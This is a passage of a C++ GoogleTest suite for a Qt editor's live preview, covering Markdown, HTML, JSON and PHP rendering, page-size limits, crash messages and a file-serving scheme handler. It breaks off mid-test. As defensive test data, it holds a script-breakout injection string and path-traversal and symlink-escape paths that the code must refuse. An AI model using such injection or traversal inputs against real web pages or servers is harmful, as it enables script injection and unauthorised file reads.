// The live preview: pages by language, the PHP run, the loopback server its pages come from,
// and the web view that shows them (a real Qt WebEngine, offscreen).
#include <gtest/gtest.h>

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QJsonArray>
#include <QHostAddress>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QLabel>
#include <QLibraryInfo>
#include <QPixmap>
#include <QProcess>
#include <QPushButton>
#include <QRegularExpression>
#include <QScreen>
#include <QSslConfiguration>
#include <QSslKey>
#include <QSslServer>
#include <QSslSocket>
#include <QStandardPaths>
#include <QUdpSocket>

#include <algorithm>
#include <csignal>
#include <cstdlib>
#include <functional>
#include <memory>
#include <mutex>
#include <sys/stat.h>
#include <unistd.h>

#include "Editor/EditorDocument.h"
#include "Tools/PreviewPageWeight.h"
#include "Platform/ChildProcess.h"
#include "Platform/PathBytes.h"
#include "Platform/UserDefaults.h"
#include "Settings/AppPaths.h"
#include "Settings/Preferences.h"
#include "Syntax/Languages.h"
#include "Text/TextSnapshot.h"
#include "Text/TextStorage.h"
#include "Tools/JSONText.h"
#include "Tools/PreviewRenderer.h"
#include "Platform/OwnerCheck.h"
#include "Views/Preview/PreviewEngineLoader.h"
#include "Views/Preview/PreviewModel.h"
#include "Views/Preview/PreviewScheme.h"
#include "Workspace/Workspace.h"
#include "support/EventLoop.h"
#include "support/OwnXServer.h"
#include "support/WorkspaceFiles.h"

namespace {

const std::optional<QString> php = QStringLiteral("/usr/bin/php");

class PreviewFixture : public ::testing::Test
{
protected:
    PreviewFixture() : store(dir.filePath("defaults.conf")), prefs(store), ws(std::make_unique<Workspace>(store, prefs))
    {
        renderer.phpPath = [] { return php; };
    }

    QString write(const QString &relative, const QByteArray &bytes) { return TestSupport::writeFile(dir.path(), relative, bytes); }
    // A red image of 3×2 pixels at `path`, its folder made.
    static bool saveRedDot(const QString &path)
    {
        QImage pixel(3, 2, QImage::Format_RGB32);
        pixel.fill(Qt::red);
        return QDir().mkpath(QFileInfo(path).path()) && pixel.save(path);
    }

    std::shared_ptr<EditorDocument> open(DocOrigin origin, const char *language, const QString &text)
    {
        return TestSupport::addDocument(*ws, origin, language, text);
    }

    // The page of a document as the renderer hands it over (PHP: once the run ends).
    PreviewPage page(EditorDocument &doc)
    {
        auto result = std::make_shared<std::optional<PreviewPage>>();
        int calls = 0;
        renderer.html(doc, [result, &calls](PreviewPage p) {
            ++calls;
            *result = std::move(p);
        });
        EXPECT_TRUE(TestSupport::waitUntil([&] { return result->has_value(); }, 20000));
        TestSupport::flushEvents();
        EXPECT_EQ(calls, 1);
        return result->value_or(PreviewPage{});
    }

    QTemporaryDir dir;
    UserDefaults store;
    Preferences prefs;
    std::unique_ptr<Workspace> ws;
    PreviewRenderer renderer;
};

// A shown web view of the model.
class PreviewViewTest : public PreviewFixture
{
protected:
    PreviewViewTest() : model(*ws, renderer)
    {
        ws->setShowPreview(true);
        view = model.makeWebView();
        view->resize(700, 500);
        view->show();
        QObject::connect(&model, &PreviewModel::pageLoaded, [this](const QUrl &url, bool ok) {
            ++loads;
            EXPECT_TRUE(ok || refusalsExpected) << url.toString().left(300).toStdString();
        });
        QObject::connect(&model, &PreviewModel::pageUpdated, [this] { ++updates; });
        QObject::connect(&model, &PreviewModel::pageStarted, [this] { ++started; });
        TestSupport::flushEvents(); // the view's own first render, with no document
    }
    ~PreviewViewTest() override
    {
        delete view;
        TestSupport::flushEvents();
    }

    QVariant js(const QString &script)
    {
        auto answer = std::make_shared<std::optional<QVariant>>();
        model.engine()->runScript(script, [answer](const QVariant &v) { *answer = v; });
        EXPECT_TRUE(TestSupport::waitUntil([&] { return answer->has_value(); }, 20000)) << script.toStdString();
        return answer->value_or(QVariant());
    }

    // Renders the active document now and waits until its page has loaded (a long Markdown
    // page: with the whole text). A load still under way when this starts would otherwise
    // count as this render's.
    void renderNow()
    {
        ASSERT_TRUE(TestSupport::waitUntil([&] { return loads >= started; }, 30000));
        const int before = loads;
        model.render();
        ASSERT_TRUE(TestSupport::waitUntil([&] { return loads > before && loads >= started; }, 60000));
        ASSERT_TRUE(TestSupport::waitUntil([&] { return complete(); }, 30000));
    }

    bool complete() { return js(QStringLiteral("!window.zudezarPage || zudezarPage.complete")).toBool(); }

    QString bodyText() { return js(QStringLiteral("document.body ? document.body.innerText : ''")).toString(); }

    PreviewModel model;
    QWidget *view = nullptr;
    int loads = 0;
    int started = 0;
    int updates = 0;
    // A page's own attempt to go elsewhere ends as a failed load.
    bool refusalsExpected = false;
};

}

// ---- Pages without a web view

TEST_F(PreviewFixture, SupportedLanguages)
{
    const QStringList previewed = {"html", "markdown", "php", "css", "json", "xml"};
    for (const Language *language : Languages::all()) {
        EditorDocument doc(QString(), DocOrigin::untitled(), *language, std::nullopt, std::nullopt, [](std::function<void()>) {});
        EXPECT_EQ(PreviewRenderer::supports(&doc), previewed.contains(language->id)) << language->id.toStdString();
    }
    EXPECT_FALSE(PreviewRenderer::supports(nullptr));
}

TEST(PreviewPages, JsonIsLaidOutInItsOwnOrderAndEscaped)
{
    EXPECT_EQ(JSONText::format("{\"b\":[1, 2],\"a\" : \"<x>\"}\n", "  "),
              "{\n  \"b\": [\n    1,\n    2\n  ],\n  \"a\": \"<x>\"\n}\n");
    struct Case {
        const char *text, *expected;
    };
    const Case cases[] = {
        {"{ }", "{}"},
        {"[ [ ] , { } ]", "[\n  [],\n  {}\n]"},
        {"{\"k\":\"a,b:{c}[\\\"]\"}", "{\n  \"k\": \"a,b:{c}[\\\"]\"\n}"}, // punctuation inside strings stays
        {"{\"a\":1,\"a\":2}", "{\n  \"a\": 1,\n  \"a\": 2\n}"},           // duplicate keys kept
        {"1.50e+3", "1.50e+3"},
    };
    for (const Case &c : cases)
        EXPECT_EQ(JSONText::format(QString::fromUtf8(c.text), "  "), QString::fromUtf8(c.expected)) << c.text;
    for (const char *bad : {"", "{", "[1,]", "1, 2", "{\"a\":1}]", "nope"})
        EXPECT_FALSE(JSONText::format(QString::fromUtf8(bad), "  ")) << bad;

    const QString page = PreviewRenderer::jsonPage("{\"list\":[\"it's\"]}");
    EXPECT_TRUE(page.contains("<pre>{\n  &quot;list&quot;: [\n    &quot;it&#39;s&quot;\n  ]\n}</pre>")) << page.toStdString();
    EXPECT_TRUE(PreviewRenderer::jsonPage("{\"a\":<b>").contains("<pre>{&quot;a&quot;:&lt;b&gt;</pre>"));
}

TEST(PreviewPages, ScriptTextCannotEndTheScript)
{
    const QString text = QStringLiteral("```\n</script><script>alert(1)</script>\n```\n\u2028\u2029 & é");
    const QString json = PreviewRenderer::scriptJSON(text);
    EXPECT_FALSE(json.contains(u'<'));
    EXPECT_FALSE(json.contains(QChar(0x2028)));
    EXPECT_FALSE(json.contains(QChar(0x2029)));
    EXPECT_EQ(QJsonDocument::fromJson(json.toUtf8()).array().at(0).toString(), text) << "the same text once parsed";
    const QString page = PreviewRenderer::markdownPage(text, QString());
    EXPECT_EQ(page.count(QStringLiteral("</script>")), 3) << "only the page's own three scripts end";
}

// A large document's page is written from its text's pieces: a character split between two
// pieces, a lone surrogate and the units a script must not see raw all come out as the text's
// own, and the reference definitions its beginning needs are found line by line.
TEST(PreviewPages, APageWrittenFromPiecesKeepsTheTextAsItIs)
{
    struct Case {
        const char *name;
        QString first, second;
        QString json; // the JSON expected, when the text has no one form a parser gives back
    };
    const QString face = QString::fromUcs4(U"\U0001F600");
    const Case cases[] = {
        {"plain", QStringLiteral("hola "), QStringLiteral("mundo"), {}},
        {"what a string escapes", QStringLiteral("\"comillas\" \\ \t\n\r"), QString(QChar(1)) + QChar(0x1f), {}},
        {"what would end the script", QStringLiteral("</script><script>alert(1)"), QStringLiteral("\u2028\u2029 & é"), {}},
        {"a pair split between pieces", QStringLiteral("a") + face.at(0), face.at(1) + QStringLiteral("b"), {}},
        {"a lone high surrogate at the end", QStringLiteral("x"), QString(QChar(0xd83d)), QStringLiteral("[\"x\\ud83d\"]")},
        {"a lone low surrogate", QString(QChar(0xde00)), QStringLiteral("y"), QStringLiteral("[\"\\ude00y\"]")},
    };
    for (const Case &c : cases) {
        const TextSnapshot text = TextSnapshot(c.first).replaced(TextRange(c.first.size(), 0), TextSnapshot(c.second));
        ASSERT_EQ(text.pieceCount(), 2) << c.name;
        QByteArray json;
        PreviewRenderer::appendScriptJSON(json, text, TextRange(0, text.length()));
        EXPECT_FALSE(json.contains('<')) << c.name;
        EXPECT_FALSE(QString::fromUtf8(json).contains(QChar(0x2028))) << c.name;
        if (!c.json.isEmpty())
            EXPECT_EQ(json, c.json.toUtf8()) << c.name;
        else
            EXPECT_EQ(QJsonDocument::fromJson(json).array().at(0).toString(), c.first + c.second) << c.name;
        EXPECT_EQ(PreviewRenderer::scriptJSON(c.first + c.second), QString::fromUtf8(json)) << c.name << ": one text, one form";
    }

    // Definitions far below the beginning: four spaces make code, "[^" a footnote.
    QString head;
    while (head.size() < 100000)
        head += QStringLiteral("Un párrafo que enlaza [aquí][uno] y [allá][dos].\n\n");
    const QString tail = QStringLiteral("[uno]: https://example.com/uno\n   [dos]: <https://example.com/dos> \"Dos\"\n"
                                        "    [código]: https://example.com/no\n[^nota]: una nota\n[tres]:\n");
    const TextSnapshot pieces = TextSnapshot(head).replaced(TextRange(head.size(), 0), TextSnapshot(tail));
    // Each page has a nonce of its own.
    const auto withoutNonce = [](const QByteArray &page) {
        return QString::fromUtf8(page).replace(QRegularExpression(QStringLiteral("nonce(-|=\")[A-Za-z0-9+/=]+")), QString());
    };
    const QString page = withoutNonce(PreviewRenderer::markdownPageUtf8(pieces, QString(), QStringLiteral("falta")));
    EXPECT_EQ(page, withoutNonce(PreviewRenderer::markdownPageUtf8(TextSnapshot(head + tail), QString(), QStringLiteral("falta"))))
        << "the same page whatever the pieces";
    const QString defs = PreviewRenderer::scriptJSON(QStringLiteral("[uno]: https://example.com/uno\n   [dos]: <https://example.com/dos> \"Dos\""));
    EXPECT_TRUE(page.contains(QStringLiteral("[0], ") + defs + QStringLiteral("[0], zudezarPage.place()"))) << "the definitions, and only they";
}

// A large page is written as it is served, in whatever sizes the server reads: the bytes are
// always the page made at once, its size counted ahead is theirs, and a pair split between
// pieces, or between two of the reader's slices, stays one character.
TEST(PreviewPages, ABodyReadInAnySizesIsThePageMadeAtOnce)
{
    const QString face = QString::fromUcs4(U"\U0001F600");
    QString slices; // a pair across the reader's slice of 16 Ki units, and text on both sides
    while (slices.size() < 16 * 1024 - 1)
        slices += QStringLiteral("línea \"dos\" </script>\n");
    slices.truncate(16 * 1024 - 1);
    slices += face + QStringLiteral("después\u2028") + QString(QChar(0xdc00));
    struct Case {
        const char *name;
        QString first, second;
    };
    const Case cases[] = {
        {"plain", QStringLiteral("hola "), QStringLiteral("mundo")},
        {"a pair split between pieces", QStringLiteral("a") + face.at(0), face.at(1) + QStringLiteral("b")},
        {"a lone high surrogate at the end", QStringLiteral("x"), QString(QChar(0xd83d))},
        {"across the reader's slices", slices.left(9000), slices.mid(9000)},
        {"empty", QString(), QString()},
    };
    for (const Case &c : cases) {
        const TextSnapshot text = TextSnapshot(c.first).replaced(TextRange(c.first.size(), 0), TextSnapshot(c.second));
        for (const bool json : {false, true}) {
            SCOPED_TRACE(std::string(c.name) + (json ? ", JSON" : ", UTF-8"));
            auto body = std::make_shared<PreviewPageBody>();
            body->appendBytes("<p>");
            body->appendText(text, TextRange(0, text.length()), json);
            body->appendBytes("</p>");
            QByteArray made = "<p>";
            PreviewPageBody::appendUtf8(made, text, TextRange(0, text.length()), json);
            made += "</p>";
            ASSERT_EQ(body->bytes(), made);
            EXPECT_EQ(body->size(), made.size());
            for (const qint64 size : {qint64(1), qint64(3), qint64(4096), qint64(64 * 1024), body->size() + 1}) {
                PreviewPageBody::Reader reader(body);
                QByteArray read;
                for (QByteArray piece; !(piece = reader.read(size)).isEmpty();) {
                    EXPECT_LE(piece.size(), size);
                    read += piece;
                }
                EXPECT_EQ(read, made) << "read " << size << " at a time";
            }
            for (const qint64 from : {qint64(0), qint64(2), made.size() / 2, made.size() - 1}) {
                PreviewPageBody::Reader reader(body);
                reader.skip(from);
                EXPECT_EQ(reader.read(made.size()), made.mid(from)) << "from " << from;
            }
        }
    }

    // A Markdown page is the same whether made at once or written as it is read.
    QString document;
    while (document.size() < 200000)
        document += QStringLiteral("## Título é\n\nUn [enlace][uno] y `código` \U0001F600.\n\n");
    document += QStringLiteral("[uno]: https://example.com/uno\n");
    const auto page = std::make_shared<PreviewPageBody>(
        PreviewRenderer::markdownPageBody(TextSnapshot(document), QStringLiteral("/* marked */"), QStringLiteral("falta")));
    PreviewPageBody::Reader reader(page);
    QByteArray read;
    for (QByteArray piece; !(piece = reader.read(65536)).isEmpty();)
        read += piece;
    EXPECT_EQ(read, page->bytes());
    EXPECT_EQ(read.size(), page->size());
    EXPECT_TRUE(read.contains(PreviewRenderer::scriptJSON(document).toUtf8())) << "the whole text, as a small page has it";
}

// A local document's text runs as its file would, saved or edited: its own __FILE__ and
// __DIR__ (so `require __DIR__ . '/db.php'` finds the file beside it), in its folder, and
// nothing is written there or anywhere else for it.
TEST_F(PreviewFixture, PhpRunsTheTextAsTheDocumentsOwnFile)
{
    const QString path = write("site/index.php", "<?php echo 'en el disco';");
    write("site/db.php", "<?php $db = 'conectado';");
    const QString folder = QFileInfo(path).absolutePath();
    const QStringList files = QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
    const QString code = QStringLiteral(
        "<?php require __DIR__ . '/db.php'; include 'db.php'; echo $db, '|', __FILE__, '|', __DIR__, '|', getcwd(), '|', "
        "get_include_path(), '|', $argv[0], '|', $_SERVER['SCRIPT_FILENAME'], '|', get_included_files()[0], '|', "
        "file_get_contents(__FILE__);");
    struct Case {
        const char *what;
        bool saved;
    };
    for (const Case c : {Case{"saved", true}, Case{"edited", false}}) {
        SCOPED_TRACE(c.what);
        write("site/index.php", c.saved ? code.toUtf8() : QByteArray("<?php echo 'en el disco';"));
        auto doc = open(DocOrigin::local(path), "php", code);
        const PreviewPage shown = page(*doc);
        const QStringList parts = shown.html.split(u'|');
        ASSERT_GE(parts.size(), 9) << shown.html.toStdString();
        // PHP names the file by its real path, as when it runs the file itself.
        const QString real = QFileInfo(path).canonicalFilePath();
        EXPECT_EQ(parts[0], "conectado");
        EXPECT_EQ(parts[1], real);
        EXPECT_EQ(parts[2], QFileInfo(real).path());
        EXPECT_EQ(parts[3], QFileInfo(real).path());
        EXPECT_EQ(parts[4], ".:" + folder);
        EXPECT_EQ(parts[5], path);
        EXPECT_EQ(parts[6], path);
        EXPECT_EQ(parts[7], real);
        EXPECT_EQ(shown.html.section(u'|', 8), c.saved ? code : QStringLiteral("<?php echo 'en el disco';")) << "the file itself is read from the disk";
        EXPECT_EQ(shown.folder, folder);
        EXPECT_EQ(QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot), files);
        ws->close(doc, nullptr, true);
    }

    // An error names the file and the line of the text shown.
    auto broken = open(DocOrigin::local(path), "php", QStringLiteral("<?php\necho 1\necho 2;"));
    const QString error = page(*broken).html;
    EXPECT_TRUE(error.contains(QFileInfo(path).canonicalFilePath() + "</b> on line <b>3</b>")) << error.toStdString();

    // Neither an untitled document nor a remote one has a file: a private copy runs in the
    // temporary folder, removed after the run.
    const QString probe = QStringLiteral(
        "<?php echo getcwd(), '|', get_include_path(), '|', basename(__FILE__), '|', decoct(fileperms(__FILE__) & 0777), '|', __FILE__;");
    auto untitled = open(DocOrigin::untitled(), "php", probe);
    const PreviewPage loose = page(*untitled);
    const QStringList parts = loose.html.split(u'|');
    ASSERT_EQ(parts.size(), 5) << loose.html.toStdString();
    EXPECT_EQ(parts[0], QFileInfo(QDir::tempPath()).canonicalFilePath());
    EXPECT_EQ(parts[1], ".:" + QDir::tempPath());
    EXPECT_TRUE(QRegularExpression("^zudezar-preview-.{8}\\.php$").match(parts[2]).hasMatch()) << parts[2].toStdString();
    EXPECT_EQ(parts[3], "600");
    EXPECT_FALSE(QFile::exists(parts[4])) << "removed after the run";
    EXPECT_FALSE(loose.folder);
}

TEST_F(PreviewFixture, PhpRunsAreBoundedAndFailuresShow)
{
    // A script that never ends is stopped; what it printed is the page. The time allows for
    // php starting slowly on a busy machine: stopped before its echo, it would print nothing.
    renderer.watchdogMs = 2000;
    auto looping = open(DocOrigin::untitled(), "php", "<?php echo 'antes'; flush(); while (true) { usleep(1000); }");
    EXPECT_EQ(page(*looping).html, "antes");

    // Endless output: the first bytes up to the limit, then the run ends.
    renderer.watchdogMs = PreviewRenderer::defaultWatchdogMs;
    renderer.outputLimit = 100000;
    auto flood = open(DocOrigin::untitled(), "php", "<?php while (true) { echo str_repeat('x', 8192); }");
    EXPECT_EQ(page(*flood).html, QString(100000, u'x'));

    renderer.phpPath = [this] { return std::optional(dir.filePath("no-php")); };
    auto broken = open(DocOrigin::untitled(), "php", "<?php echo 1;");
    const QString failed = page(*broken).html;
    EXPECT_TRUE(failed.contains("No se pudo ejecutar PHP: ")) << failed.toStdString();

    renderer.phpPath = [] { return std::optional<QString>(); };
    EXPECT_TRUE(page(*broken).html.contains("Para ver PHP hace falta tener PHP instalado (sudo apt install php-cli)."));
}

// A document larger than the preview shows is refused before any page is made of it, with its
// size (its text in UTF-8, not its units) and the limit, made at once or on the worker, whatever
// its language; PHP that prints more is refused the same way.
TEST_F(PreviewFixture, ADocumentTooLargeForThePreviewIsRefusedWithItsSizeAndTheLimit)
{
    // Markup has one limit, pages made of text (Markdown, JSON) another.
    renderer.pageLimit = 4000;
    renderer.textLimit = 6000;
    const auto fill = [](const QString &start, const QString &unit, const QString &end, qint64 bytes) {
        QString text = start;
        while (text.toUtf8().size() + unit.toUtf8().size() + end.toUtf8().size() <= bytes)
            text += unit;
        text += end;
        while (text.toUtf8().size() < bytes)
            text.insert(start.size(), u' ');
        return text;
    };
    struct Kind {
        const char *language;
        QString start, unit, end;
        qint64 limit;
    };
    // Two-byte characters: a text within the limit in units, over it in bytes.
    const Kind kinds[] = {{"html", QStringLiteral("<p>"), QStringLiteral("ñ"), QStringLiteral("</p>"), 4000},
                          {"markdown", QStringLiteral("# "), QStringLiteral("ñ"), QString(), 6000},
                          {"json", QStringLiteral("[\""), QStringLiteral("ñ"), QStringLiteral("\"]"), 6000},
                          {"css", QStringLiteral("/* "), QStringLiteral("ñ"), QStringLiteral(" */"), 4000},
                          {"xml", QStringLiteral("<a>"), QStringLiteral("ñ"), QStringLiteral("</a>"), 4000}};
    for (const qint64 largeSize : {PreviewRenderer::defaultLargeSize, qint64(1000)}) {
        renderer.largeSize = largeSize;
        for (const Kind &k : kinds)
            for (const qint64 bytes : {k.limit, k.limit + 1}) {
                const QString text = fill(k.start, k.unit, k.end, bytes);
                ASSERT_EQ(text.toUtf8().size(), bytes);
                ASSERT_LT(text.size(), k.limit);
                SCOPED_TRACE(std::string(k.language) + " of " + std::to_string(bytes) + " bytes, on the worker from "
                             + std::to_string(largeSize));
                auto doc = open(DocOrigin::untitled(), k.language, text);
                const PreviewPage made = page(*doc);
                const QString refusal = PreviewRenderer::tooLargePage(bytes, k.limit);
                if (bytes > k.limit) {
                    EXPECT_EQ(made.html, refusal);
                    EXPECT_FALSE(made.body);
                    EXPECT_FALSE(made.sealed);
                } else {
                    EXPECT_NE(made.html, refusal);
                    EXPECT_TRUE(made.body || !made.html.isEmpty());
                }
                ws->close(doc, nullptr, true);
            }
    }
    // The size and the limit, as the user reads them.
    const QString said = PreviewRenderer::tooLargePage(qint64(50) << 20, qint64(8) << 20);
    EXPECT_TRUE(said.contains(QStringLiteral("50 MiB"))) << said.toStdString();
    EXPECT_TRUE(said.contains(QStringLiteral("8 MiB"))) << said.toStdString();

    // PHP: what it printed, within the limit or not, weighed as a page of markup is: an image
    // inlined weighs an eighth.
    auto image = open(DocOrigin::untitled(), "php",
                      QStringLiteral("<p>x</p><img src=\"data:image/png;base64,<?php echo str_repeat('A', 20000); ?>\">"));
    const PreviewPage imagePage = page(*image);
    EXPECT_FALSE(imagePage.refused);
    EXPECT_TRUE(imagePage.html.endsWith(QStringLiteral("AAAA\">"))) << imagePage.html.right(100).toStdString();
    for (const int printed : {4000, 4001}) {
        auto script = open(DocOrigin::untitled(), "php", QStringLiteral("<?php echo str_repeat('x', %1);").arg(printed));
        const PreviewPage made = page(*script);
        const QString &html = made.html;
        EXPECT_EQ(made.refused, printed > renderer.pageLimit);
        if (printed > renderer.pageLimit)
            EXPECT_EQ(html, PreviewRenderer::phpTooLargePage(renderer.pageLimit));
        else
            EXPECT_EQ(html, QString(printed, u'x'));
    }
}

// A page of markup weighs its markup, and an eighth of what the engine keeps as one value each:
// data: URIs, script bodies and path data, followed across pieces of any size. What only looks
// like one of them (in a comment, in another attribute's value, a word ending in "data") weighs
// as markup.
TEST(PreviewPageWeight, MarkupWeighsWholeAndCarriedPartsAnEighth)
{
    const struct {
        const char *page;
        qint64 carried; // bytes of the page that are carried; the rest is markup
    } cases[] = {
        {"<p class=\"a\">hola <b>mundo</b></p>", 0},
        {"<img src=\"data:image/png;base64,QUJD+/==\">", 25},
        {"<img src='DATA:image/png;base64,QUJD'>", 21},
        {"<div style=\"background:url(data:image/gif;base64,R0lG)\">", 21},
        {"<style>a{background:url(data:image/gif;base64,R0lG)}</style>", 21},
        {"<script>let a = '<p>' + \"</div>\";</script><p>x</p>", 33},
        {"<SCRIPT type=module>x<y</SCRIPT >", 11},
        {"<script src=\"a.js\"></script>", 8},
        {"<svg><path d=\"M0 0L10 10Z\"/><polygon points='0,0 1,1'/></svg>", 18},
        {"<path d=M0,0L1,1 />", 8},
        // Look-alikes.
        {"<!-- <script> --><p>x</p>", 0},
        {"<p title=\"<script>\">x</p>", 0},
        {"<p data-d=\"M0 0\" id=\"d\">metadata:abc</p>", 0},
        {"a < b <p>data: x</p>", 0},
        {"<p>ñ 😀</p>", 0},
        // A script never closed runs to the end, as the engine reads it.
        {"<script>var x = 1; <p>", 14},
    };
    for (const auto &c : cases) {
        const QString page = QString::fromUtf8(c.page);
        const qint64 bytes = page.toUtf8().size();
        for (const qsizetype piece : {qsizetype(1), qsizetype(3), page.size()}) {
            SCOPED_TRACE(std::string(c.page) + " in pieces of " + std::to_string(piece));
            PreviewPageWeight weight;
            for (qsizetype at = 0; at < page.size(); at += piece)
                weight.add(QStringView(page).mid(at, piece));
            EXPECT_EQ(weight.carried(), c.carried);
            EXPECT_EQ(weight.markup(), bytes - c.carried);
            EXPECT_EQ(weight.weight(), weight.markup() + weight.carried() / PreviewPageWeight::carriedShare);
        }
    }
}

// Pages a browser shows in seconds at tens of times their size are shown: a report with its
// images inlined, a single-page app's bundle, an SVG map of paths; dense markup over the limit
// and a large JSON are still refused. Made on the worker, as a large document's page is.
TEST_F(PreviewFixture, PagesMostlyOfImagesScriptsOrPathsAreShownAndDenseMarkupIsNot)
{
    // A base64 run as inlined images have (no line breaks).
    const auto base64 = [](qsizetype bytes) {
        QString run;
        run.reserve(bytes);
        const QString alphabet = QStringLiteral("ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/");
        while (run.size() < bytes)
            run += alphabet;
        run.truncate(bytes);
        return run;
    };
    const auto repeated = [](const QString &start, const QString &unit, const QString &end, qsizetype bytes) {
        QString text = start;
        text.reserve(bytes + unit.size() + end.size());
        while (text.size() + end.size() < bytes)
            text += unit;
        return text + end;
    };
    // About 6.4 MB: 150 KB of table, 60 images of 100 KB.
    QString report = repeated(QStringLiteral("<!doctype html><html><head><style>td{padding:2px}</style></head><body><table>"),
                              QStringLiteral("<tr><td>fila</td><td class=\"n\">12.5</td></tr>\n"), QString(), 150000);
    for (int i = 0; i < 60; ++i)
        report += QStringLiteral("<figure><img alt=\"gráfico %1\" src=\"data:image/png;base64,").arg(i) + base64(100000)
                  + QStringLiteral("\"></figure>\n");
    report += QStringLiteral("</table></body></html>");
    // About 5.9 MB: a shell and one inline bundle.
    const QString app = QStringLiteral("<!doctype html><html><head><title>App</title></head><body><div id=\"root\"></div><script>")
                        + repeated(QString(), QStringLiteral("function f(a,b){return a<b?'<div>'+a+'</div>':b}\n"), QString(), 5900000)
                        + QStringLiteral("</script></body></html>");
    // About 10.5 MB: regions as paths and polygons.
    QString map = QStringLiteral("<svg xmlns=\"http://www.w3.org/2000/svg\" viewBox=\"0 0 1000 1000\">\n");
    while (map.size() < 10500000)
        map += QStringLiteral("<path class=\"r\" d=\"") + repeated(QStringLiteral("M10 10"), QStringLiteral(" L12.5 13.25"), QStringLiteral(" Z"), 20000)
               + QStringLiteral("\"/><polygon points=\"") + repeated(QString(), QStringLiteral("1.5,2.5 "), QString(), 2000) + QStringLiteral("\"/>\n");
    map += QStringLiteral("</svg>");
    // 4.5 MB of nothing but elements.
    const QString dense = repeated(QStringLiteral("<html><body>"), QStringLiteral("<div><span>a</span></div>\n"),
                                   QStringLiteral("</body></html>"), 4500000);
    // 12 MB of JSON: laid out as text, never weighed as markup.
    const QString json = repeated(QStringLiteral("["), QStringLiteral("{\"id\":1,\"img\":\"data:image/png;base64,QUJD\"},"),
                                  QStringLiteral("{}]"), 12000000);
    const struct {
        const char *name;
        const char *language;
        const QString &text;
        bool shown;
    } pages[] = {
        {"report", "html", report, true}, {"app", "html", app, true},   {"map", "xml", map, true},
        {"dense", "html", dense, false},  {"json", "json", json, false},
    };
    for (const auto &p : pages) {
        SCOPED_TRACE(p.name);
        ASSERT_GT(p.text.toUtf8().size(), renderer.pageLimit);
        auto doc = open(DocOrigin::untitled(), p.language, p.text);
        ASSERT_GE(doc->storage().length(), renderer.largeSize);
        const PreviewPage made = page(*doc);
        EXPECT_EQ(made.refused, !p.shown);
        EXPECT_EQ(bool(made.body), p.shown);
        if (!p.shown) {
            EXPECT_TRUE(made.html.contains(QStringLiteral("demasiado grande"))) << made.html.toStdString();
        }
        ws->close(doc, nullptr, true);
    }
    // A refusal of a page lighter than its size says both and the limit.
    const QString said = PreviewRenderer::tooHeavyPage(qint64(20) << 20, qint64(5) << 20, qint64(4) << 20);
    for (const char *size : {"20 MiB", "5 MiB", "4 MiB"})
        EXPECT_TRUE(said.contains(QLatin1String(size))) << said.toStdString();
}

// The same weighing for a document small enough to be made at once, and for the refusal's page:
// a page of images within the limit by weight is shown, one over it by weight is refused with
// both figures.
TEST_F(PreviewFixture, ADocumentMadeAtOnceIsWeighedTheSameWay)
{
    renderer.pageLimit = 4000;
    const QString images = QStringLiteral("<p>x</p><img src=\"data:image/png;base64,") + QString(20000, u'A') + QStringLiteral("\">");
    const QString heavy = QStringLiteral("<p>x</p><img src=\"data:image/png;base64,") + QString(40000, u'A') + QStringLiteral("\">");
    auto shown = open(DocOrigin::untitled(), "html", images);
    const PreviewPage light = page(*shown);
    EXPECT_FALSE(light.refused);
    EXPECT_EQ(light.html, images);
    auto refused = open(DocOrigin::untitled(), "html", heavy);
    const PreviewPage made = page(*refused);
    EXPECT_TRUE(made.refused);
    const qint64 size = heavy.toUtf8().size();
    EXPECT_EQ(made.html, PreviewRenderer::tooHeavyPage(size, PreviewPageWeight::of(QStringView(heavy)).weight(), 4000));
}

// What the preview says of a renderer that ended by itself or from outside, by how it ended.
TEST(PreviewEnded, EachEndIsToldAsWhatItWas)
{
    struct Case {
        PreviewRendererEnd how;
        int code;
        bool outOfMemory;
        QString first;
    };
    const Case cases[] = {
        {PreviewRendererEnd::killed, 9, true, "La vista previa se quedó sin memoria: el sistema cerró el proceso que dibujaba la página."},
        {PreviewRendererEnd::killed, 9, false, "El proceso que dibujaba la vista previa fue cerrado desde afuera (señal 9)."},
        {PreviewRendererEnd::crashed, 11, false, "El proceso que dibujaba la vista previa falló (señal 11)."},
        // V8 out of JavaScript memory: the engine's deliberate crash.
        {PreviewRendererEnd::crashed, SIGTRAP, false, "La vista previa se quedó sin memoria: el proceso que dibujaba la página llegó a su límite y se cerró."},
        {PreviewRendererEnd::killed, SIGTRAP, false, "El proceso que dibujaba la vista previa fue cerrado desde afuera (señal 5)."},
        {PreviewRendererEnd::abnormal, 3, false, "El proceso que dibujaba la vista previa terminó con el código 3."},
        {PreviewRendererEnd::normal, 0, false, "El proceso que dibujaba la vista previa terminó."},
    };
    for (const Case &c : cases)
        EXPECT_EQ(PreviewModel::endedMessage(c.how, c.code, c.outOfMemory),
                  c.first + QStringLiteral(" Tocá «Refrescar» para mostrarla de nuevo."));
}

TEST(PreviewScheme, ServesRegularFilesBelowTheReadableFolderOnly)
{
    QTemporaryDir dir;
    const QString root = dir.filePath("project");
    QDir().mkpath(root + "/sub");
    QDir().mkpath(dir.filePath("project2"));
    for (const QString &f : {root + "/sub/a.png", dir.filePath("outside.png"), dir.filePath("project2/b.png")}) {
        QFile file(f);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    }
    QFile::link(dir.filePath("outside.png"), root + "/link.png");
    ASSERT_EQ(::mkfifo(QFile::encodeName(root + "/pipe").constData(), 0600), 0);
    struct Case {
        QString path;
        bool served;
    };
    const Case cases[] = {
        {root + "/sub/a.png", true},
        {root + "/sub/../sub/a.png", true},
        {root + "/../outside.png", false},
        {dir.filePath("project2/b.png"), false}, // a sibling whose name starts like the root
        {root + "/link.png", false},             // a link out of the project
        {root + "/sub", false},
        {root + "/pipe", false},
        {root + "/missing.png", false},
    };
    const auto folder = PreviewReadableFolder::open(root);
    ASSERT_TRUE(folder);
    for (const Case &c : cases)
        EXPECT_EQ(folder->file(QFile::encodeName(c.path)).has_value(), c.served) << c.path.toStdString();
    PreviewSchemeHandler folderless;
    folderless.setPage(root + "/page.html", QStringLiteral("<p>página</p>"), std::nullopt);
